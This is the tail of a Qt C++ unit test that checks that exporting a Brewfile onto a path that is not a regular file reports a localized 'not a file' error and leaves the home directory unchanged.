    QCOMPARE(outcome, (BrewfileExportOutcome{{localized(QStringLiteral("shelfSetup.brewfile.export.notAFile"),
                                                        {QStringLiteral("~/Brewfile")}),
                                              true},
                                             {}}));
    // The node is still the one set up at the start, and the listing shows that nothing was added
    // beside it.
    QCOMPARE(nodeAt(path), before);
    QCOMPARE(filesBelow(home.path()), filesBefore);
}

QTEST_GUILESS_MAIN(tst_BrewfileFiles)
#include "tst_BrewfileFiles.moc"
